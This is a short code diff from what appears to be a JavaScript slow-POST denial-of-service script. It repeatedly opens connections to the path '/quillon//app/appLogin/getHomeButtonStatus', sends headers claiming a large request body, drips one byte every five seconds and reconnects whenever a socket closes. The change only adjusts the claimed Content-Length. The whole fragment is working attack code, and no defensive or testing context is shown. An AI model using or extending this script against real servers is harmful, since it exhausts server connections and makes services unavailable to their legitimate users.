@@ -29,7 +29,7 @@ function hold(i) {
   s.on('connect', () => {
     up++
     if (MODE !== 'slow') return
-    s.write('POST /quillon//app/appLogin/getHomeButtonStatus HTTP/1.1\\r\\nHost: x\\r\\nContent-Type: application/x-www-form-urlencoded\\r\\nContent-Length: 100000\\r\\n\\r\\n')
+    s.write('POST /quillon//app/appLogin/getHomeButtonStatus HTTP/1.1\\r\\nHost: x\\r\\nContent-Type: application/x-www-form-urlencoded\\r\\nContent-Length: 60000\\r\\n\\r\\n')
     drip = setInterval(() => s.write('x'), 5000)
   })
   s.on('close', () => { clearInterval(drip); setTimeout(() => hold(i), 1000) })
